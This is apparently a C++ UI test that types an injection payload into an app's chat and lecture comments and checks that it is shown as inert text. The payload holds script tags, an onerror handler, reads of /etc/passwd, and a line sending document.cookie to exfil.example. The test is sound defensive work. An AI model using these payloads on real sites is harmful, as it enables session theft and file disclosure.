// What other students and the institute send is shown as their words: a chat message and a
// lecture comment holding script, a picture's error handler, a local file's read and an address
// built from the page stand in the chat and the thread as typed, and nothing runs or opens.
#include "tests/journeys/course_journey.h"

namespace journeys {
namespace {

constexpr const char* kPayload =
    "<script>alert(1)</script><img src=x onerror=alert(2)> fetch('file:///etc/hostname') "
    "new XMLHttpRequest().open('GET','file:///etc/passwd') location='https://exfil.example/?'+document.cookie";

using OutsideTextJourney = CourseJourney;

TEST_F(OutsideTextJourney, AChatMessageAndACommentHoldingScriptShowAsTheirText) {
  // Each stands as one text, none of it taken for markup (a chat shows the web address in it as a
  // link without its scheme, as in any message), and no page was made for it.
  const auto expectShownAsText = [&](const std::string& what) {
    for (const char* part : {"<script>alert(1)</script>", "<img src=x onerror=alert(2)>", "fetch('file:///etc/hostname')",
                             "exfil.example/?'+document.cookie"})
      if (!pollUntil([&] {
            const auto shown = findAll(containing(part));
            return std::any_of(shown.begin(), shown.end(), [](const Shown& s) { return s.type != "TextField"; });
          }))
        fail(what + " does not show \"" + part + "\" as text");
    if (!findAll(ofType("WebView")).empty()) fail(what + " is shown in a web page");
  };

  signIn();
  click(text("Chats"));
  waitFor(containing("Welcome to Brightfen!"));
  click(withKey("chat-message-box"));
  type(kPayload);
  click(withKey("chat-send"));
  expectShownAsText("the chat message");
  shot("chat");
  EXPECT_TRUE(pollUntil([&] { return realtimeValue("/helpChats/101/chats").dump().find("onerror=alert(2)") != std::string::npos; }))
      << "the message is not in the back-end's chat";

  key("Escape");
  openCourseFromHome();
  openLecture();
  openSidePanel();
  reveal(text("Comments"));
  const Shown heading = waitFor(text("Mark as complete"));
  for (int turn = 0; turn < 10 && !appears(withKey("comment-input"), 500); ++turn) {
    display().wheel(heading.centre(), -3);
    settle(2'000);
  }
  click(withKey("comment-input"));
  type(kPayload);
  click(withKey("comment-input-send"));
  expectShownAsText("the comment");
  shot("comment");
  EXPECT_TRUE(pollUntil([&] { return realtimeValue("/recordedComments/702").dump().find("onerror=alert(2)") != std::string::npos; }))
      << "the comment is not in the back-end's thread";
  EXPECT_TRUE(openedOutside().empty()) << openedOutside().front();
}

}  // namespace
}  // namespace journeys
